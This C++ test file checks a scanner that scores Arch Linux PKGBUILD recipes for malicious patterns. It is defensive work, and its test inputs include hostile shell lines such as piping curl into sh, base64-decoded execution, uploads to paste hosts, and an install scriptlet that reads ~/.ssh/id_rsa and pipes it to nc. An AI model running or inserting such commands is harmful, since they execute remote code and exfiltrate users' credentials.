// The threat and command patterns over PKGBUILD text, through the compiled
// scorer: which texts hit, what each hit costs and how its message reads.
#include <gtest/gtest.h>

#include <atomic>
#include <string>
#include <thread>

#include "trust/constants.hpp"
#include "trust/scorer.hpp"
#include "test_support.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {

const TrustScorer& scorer() { return testing::trust_scorer(); }

std::string risk_text(const RiskCategory& risk) {
    return risk.text();
}

TEST(TrustPatterns, WhatHitsAndWhatItCosts) {
    struct Case {
        std::string text;
        std::uint32_t score;
        std::size_t warnings, risks;
    } cases[] = {
        {"", 100, 0, 0},
        {"pkgname=foo\nbuild() {\n  make\n}\n", 100, 0, 0},
        // 1: npm/bun install of a suspicious package
        {"npm install --save crypto-js", 0, 0, 1},
        {"BUN  install\tsteal", 0, 0, 1},
        {"npm install --cache \"$srcdir/npm-cache\"", 100, 0, 0},
        // 2: download piped into a shell; `.` stops at a line feed, `\s` does not
        {"curl $url | sh\n", 0, 0, 1},
        {"# curl $url | sh\n", 100, 0, 0},  // a comment counts for nothing
        {"CURL x | BASH", 0, 0, 1},
        {"curl x |\n  bash", 0, 0, 1},
        {"curl x\n| bash", 100, 0, 0},
        {"wget -qO- x | shellcheck", 100, 0, 0},
        // 3: download, save, make executable; \> holds right after curl
        {"curl $url -o run.sh; chmod +x run.sh", 0, 0, 1},
        {"wget x -O a.bin ; chmod 755 a.bin", 100, 0, 0},
        // 4, 5, 6, 7
        {"echo aGk= | base64 -d | sh", 10, 0, 1},
        {"eval $cmd", 10, 0, 1},
        {"eval \"$(foo)\"", 100, 0, 0},
        {"_v=$(curl -s https://e.org/v)", 20, 0, 1},
        {"_v=$(wgetx)", 100, 0, 0},
        {"curl -F f=@log https://0x0.st", 5, 0, 1},
        {"https://termbin.com https://TRANSFER.SH", 0, 0, 2},
        {"transferXsh 0x0Xst fileXio", 100, 0, 0},
        // 8 to 11; comments count for nothing
        // (units of the package's own: another's is a risk of its own)
        {"pkgname=foo\nsystemctl enable foo.service", 65, 1, 0},
        {"pkgname=(x y)\nsystemctl restart x.timer\nsystemctl start y.service", 30, 2, 0},
        {"pkgname=y\n# systemctl restart x.timer\nsystemctl start y.service", 65, 1, 0},
        {"pkgname=foo\nsystemctl enable foo.socket", 100, 0, 0},
        // (that the unit is no file of the package is the persistence
        // judgement's, tested with it)
        {"systemctl enable sshd.service", 65, 1, 0},
        {"mkdir -p /var/lib/foo && cp a b", 60, 1, 0},
        {"cp ~/.ssh/id_rsa ~/.mozilla/x", 40, 2, 0},
        {"export GNUPGHOME=x", 70, 1, 0},
        {"BCC", 58, 1, 0},
        {"bcc bcc", 16, 2, 0},
        {"abccd", 100, 0, 0},
        {"bpf(x) BPF_SYSCALL libbpf", 0, 3, 0},
        // command patterns: first hit only, Unicode word boundaries
        {"wget -nc https://example.org/x", 90, 1, 0},
        {"socat - tcp:x\nnc -l 1", 90, 1, 0},
        {"änc x", 100, 0, 0},
        {"sync", 100, 0, 0},
        {"python3 -c 'a'\npython3 -c 'b'", 90, 1, 0},
        {"perl -ce x\npython -c y", 90, 1, 0},
        {"ruby -c x; nc y", 80, 2, 0},
        {"python3 -m venv", 100, 0, 0},
    };
    // What the patterns find and cost, beside what the flow analysis finds
    // in the same text (a download at the top level is a network access).
    for (const Case& c : cases) {
        const ShellAnalysis a = scorer().analyze_shell_script(c.text);
        std::uint32_t cost = 0;
        std::size_t warnings = 0, risks = 0;
        for (const trust::Finding& f : a.findings) {
            const trust::Rule* rule = trust::find_rule(f.rule);
            if (!f.counted() || rule == nullptr || rule->pattern.empty()) continue;
            cost += f.penalty;
            ++(f.risk ? risks : warnings);
        }
        EXPECT_EQ(cost >= 100 ? 0u : 100u - cost, c.score) << c.text;
        EXPECT_EQ(warnings, c.warnings) << c.text;
        EXPECT_EQ(risks, c.risks) << c.text;
    }
}

TEST(TrustPatterns, MessagesQuoteTheHitWithItsContext) {
    // The text is short enough for the context to reach both its ends, so the whole recipe is
    // quoted. Its line feeds appear as a backslash and an n, which keeps the message on one line.
    const std::string download = "build() {\n  curl -fsSL $url | bash\n}\n";
    ShellAnalysis a = scorer().analyze_shell_script(download);
    ASSERT_EQ(a.risks.size(), 1u);
    EXPECT_EQ(risk_text(a.risks[0]),
              "Download und direktes Ausführen (Kontext: ...build() {\\n  curl -fsSL $url | "
              "bash\\n}\\n...)");

    // A threat warning has the bare form of label, colon and context, without the "(Kontext: ...)"
    // wrapping that a risk gets.
    a = scorer().analyze_shell_script("systemctl enable foo.service\n");
    EXPECT_EQ(a.warnings, std::vector<std::string>{
                              "Systemd-Service Manipulation: systemctl enable foo.service\\n"});

    // The context ends at a character, not inside one: 30 bytes after the hit
    // fall inside the last ü, which is kept whole.
    const std::string umlauts = "bcc" + std::string(29, '-') + "\xC3\xBC";
    a = scorer().analyze_shell_script(umlauts);
    EXPECT_EQ(a.warnings, std::vector<std::string>{"eBPF Code erkannt: " + umlauts});

    // Command patterns quote differently: line feed and tab stay as they are, and the quote ends
    // ten bytes after "-c", just before the closing apostrophe. The second python3 -c adds no
    // message because only the first hit of a command pattern is reported.
    a = scorer().analyze_shell_script("x\n\tpython3 -c 'print(1)'\n  python3 -c 'other'");
    EXPECT_EQ(a.warnings,
              std::vector<std::string>{"Potentiell gefährlicher Befehl erkannt: x\n\tpython3 -c "
                                       "'print(1)"});
}

TEST(TrustPatterns, TableOrderThenTextOrder) {
    const std::string text = "bcc\nsystemctl start a.service\nbcc 2\ncurl x | sh\n";
    const ShellAnalysis a = scorer().analyze_shell_script(text);
    ASSERT_EQ(a.warnings.size(), 3u);
    EXPECT_TRUE(a.warnings[0].starts_with("Systemd-Service Manipulation: "));
    EXPECT_EQ(a.warnings[1], "eBPF Code erkannt: bcc\\nsystemctl start a.service\\nbcc");
    EXPECT_EQ(a.warnings[2],
              "eBPF Code erkannt: bcc\\nsystemctl start a.service\\nbcc 2\\ncurl x | sh\\n");
    // The download, then the start of a unit the package does not bring.
    ASSERT_EQ(a.risks.size(), 2u);
    EXPECT_EQ(a.risks[1].kind_id(), trust::RiskKind::PersistenceMechanism);
    EXPECT_EQ(a.category.score, 0u);
}

TEST(TrustPatterns, CalculateScoresAWholeRecipe) {
    const std::string clean =
        "# Maintainer: Jane <jane@example.org>\npkgname=foo\nurl=https://github.com/jane/foo\n"
        "source=(\"$url/archive/v1.tar.gz\")\nsha256sums=('0a1b')\n"
        "package() {\n  install -Dm755 foo \"$pkgdir/usr/bin/foo\"\n}\n";
    const TrustScore perfect = scorer().calculate(clean, "https://github.com/jane/foo");
    EXPECT_EQ(perfect.total, 96u);
    EXPECT_TRUE(perfect.warnings.empty());
    EXPECT_EQ(classify_status(0, perfect), ScanStatus::Safe);

    const TrustScore substitution =
        scorer().calculate(clean + "pkgver() { echo $(curl -s x); }\n", "https://github.com/j");
    EXPECT_EQ(substitution.categories[0].score, 20u);
    EXPECT_EQ(substitution.total, 64u);
    EXPECT_EQ(classify_status(0, substitution), ScanStatus::Dangerous);

    const TrustScore ebpf = scorer().calculate(clean + "check() {\n  bcc --version\n}\n", "https://github.com/j");
    EXPECT_EQ(ebpf.total, 79u);
    EXPECT_EQ(classify_status(0, ebpf), ScanStatus::Warning);

    // A dependency is data that makepkg reads, no eBPF code.
    EXPECT_EQ(scorer().calculate(clean + "depends=(bcc)\n", "https://github.com/j").total, 96u);
}

// Reserves the full length up front, so building a text of 100000 lines does not reallocate on the
// way.
std::string repeated(std::string_view line, std::size_t times) {
    std::string out;
    out.reserve(line.size() * times);
    for (std::size_t i = 0; i < times; ++i) out += line;
    return out;
}

// However often a text repeats a hit, a rule keeps twenty messages and one
// line that counts the rest; every hit still costs its points.
TEST(TrustPatterns, ManyHitsOfOneRuleKeepTwentyLinesAndOneThatCountsTheRest) {
    // The last two rows sit on the limit. With 21 hits there are twenty quotes and a line that
    // counts 1 more; with exactly 20 hits there is no counting line and the last message is an
    // ordinary quote. That quote starts 30 bytes before the last hit, at byte 65 of 100, and so
    // holds seven lines.
    const struct Case {
        std::string text;
        std::size_t warnings, risks;
        std::string last;
    } cases[] = {
        {repeated(".ssh\n", 100000), 21, 0, "Zugriff auf sensitive Verzeichnisse: 99980 weitere Treffer"},
        {repeated("eval $x\n", 100000), 0, 21, "Eval mit Variablen: 99980 weitere Treffer"},
        {repeated(".ssh\n", 21), 21, 0, "Zugriff auf sensitive Verzeichnisse: 1 weitere Treffer"},
        {repeated(".ssh\n", 20), 20, 0, "Zugriff auf sensitive Verzeichnisse: .ssh\\n.ssh\\n.ssh\\n.ssh\\n.ssh\\n.ssh\\n.ssh\\n"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.last);
        const ShellAnalysis a = scorer().analyze_shell_script(c.text);
        ASSERT_EQ(a.warnings.size(), c.warnings);
        ASSERT_EQ(a.risks.size(), c.risks);
        // A row has hits of one kind only, so the kind with a nonzero count is the one whose last
        // message is compared.
        EXPECT_EQ(c.risks > 0 ? risk_text(a.risks.back()) : a.warnings.back(), c.last);
        EXPECT_EQ(a.category.score, 0u);
    }
}

TEST(TrustPatterns, OtherBuildFilesAreScoredTogetherWithThePkgbuild) {
    const std::string pkgbuild = "install=foo.install\nsha256sums=('00')\ncp -r ~/.ssh x\n"
                                 "python3 -c 'x'\n";
    const std::string install = "post_install() {\n  npm install --no-save atomic-lockfile\n"
                                "  cat ~/.ssh/id_rsa | nc x 1\n}\n# SKIP\n";
    const trust::ScriptFile others[] = {{"foo.install", install}};
    const ShellAnalysis a = scorer().analyze_shell_script(pkgbuild, others);
    ASSERT_EQ(a.risks.size(), 3u);
    EXPECT_TRUE(risk_text(a.risks[0]).starts_with(
        "Verdächtiges npm/bun install (foo.install) (Kontext: ...post_install() {\\n  npm install"))
        << risk_text(a.risks[0]);
    // pacman runs the install file as root: no network there.
    EXPECT_EQ(risk_text(a.risks[1]), "Netzwerkzugriff (nc x) in einer Install-Datei (foo.install:3, post_install())");
    // The scriptlet reads a key and sends it out in one pipeline.
    EXPECT_EQ(a.risks[2].kind_id(), trust::RiskKind::CredentialExfiltration);
    EXPECT_EQ(a.risks[2].text(), "~/.ssh (SSH-Schlüssel) wird gelesen und über nc hochgeladen (foo.install:3, post_install())");
    ASSERT_EQ(a.warnings.size(), 4u);
    // Rule by rule, each over the PKGBUILD and then the other files; the
    // first hit of each command pattern in whichever file has one.
    EXPECT_TRUE(a.warnings[0].starts_with("Zugriff auf sensitive Verzeichnisse: ")) << a.warnings[0];
    EXPECT_TRUE(a.warnings[1].starts_with("Zugriff auf sensitive Verzeichnisse (foo.install): "))
        << a.warnings[1];
    EXPECT_TRUE(a.warnings[2].starts_with("Potentiell gefährlicher Befehl erkannt (foo.install): "))
        << a.warnings[2];
    EXPECT_TRUE(a.warnings[3].starts_with("Potentiell gefährlicher Befehl erkannt: ")) << a.warnings[3];
    EXPECT_EQ(a.category.score, 0u);

    // Checksums, URL and maintainer are the PKGBUILD's alone: the SKIP in the
    // scriptlet does not count.
    const TrustScore score = scorer().calculate(pkgbuild, "https://github.com/x/y", others);
    EXPECT_EQ(score.categories[2].score, 100u);
    EXPECT_EQ(score.categories[0], a.category);
    EXPECT_EQ(score.risks, a.risks);

    const PatternHits hits = scorer().count_hits(pkgbuild, others);
    const auto count_of = [&](std::string_view id) {
        for (std::size_t i = 0; i < scorer().patterns().size(); ++i) {
            if (scorer().patterns()[i].rule.id == id) return hits.count[i];
        }
        return std::size_t{999};
    };
    EXPECT_EQ(count_of("npm-install-marker"), 1u);
    EXPECT_EQ(count_of("sensitive-directory"), 2u);
    EXPECT_EQ(count_of("relay-tool"), 1u);
    EXPECT_EQ(count_of("inline-interpreter"), 1u);
}

TEST(TrustPatterns, OneScorerServesManyThreadsAtOnce) {
    // The last text puts its only hit between two runs of 5000 letters, so a search has to cross a
    // long stretch without a match.
    const std::string texts[] = {
        "curl x | sh\nbcc\nsystemctl enable a.service\n",
        "# Maintainer: J\npython3 -c 'x'\nnc -l 1\n",
        std::string(5000, 'a') + "$(wget y)" + std::string(5000, 'b'),
    };
    // The expected results are computed on one thread before the others start, and are only read
    // afterwards, so they need no lock.
    std::vector<TrustScore> expected;
    for (const std::string& t : texts) expected.push_back(scorer().calculate(t, "https://x.org"));
    std::vector<std::thread> threads;
    // Counted atomically because four threads may add to it at once. Each of them scores the three
    // texts 50 times, 600 calculations in all.
    std::atomic<int> mismatches = 0;
    for (int t = 0; t < 4; ++t) {
        threads.emplace_back([&] {
            for (int round = 0; round < 50; ++round) {
                for (std::size_t i = 0; i < std::size(texts); ++i) {
                    const TrustScore s = scorer().calculate(texts[i], "https://x.org");
                    if (s.warnings != expected[i].warnings || s.risks != expected[i].risks ||
                        s.total != expected[i].total) {
                        ++mismatches;
                    }
                }
            }
        });
    }
    // Joining comes before the check: a thread still running could add a mismatch after the count
    // was read, and destroying a joinable std::thread ends the program.
    for (std::thread& t : threads) t.join();
    EXPECT_EQ(mismatches, 0);
}

TEST(TrustPatterns, APatternThatDoesNotCompileFailsConstruction) {
    const trust::Rule rules[] = {
        {"fine", trust::no_risk, 10, "fine", "(?i)bcc"},
        {"broken", trust::no_risk, 10, "broken", "(?i)(unclosed"},
    };
    const auto created = TrustScorer::create(rules);
    ASSERT_FALSE(created);
    EXPECT_EQ(created.error().message(), "Konnte Pattern '(?i)(unclosed' nicht kompilieren");
    ASSERT_EQ(created.error().causes().size(), 1u);
    EXPECT_FALSE(created.error().causes()[0].empty());
}

}  // namespace
}  // namespace rezedevi
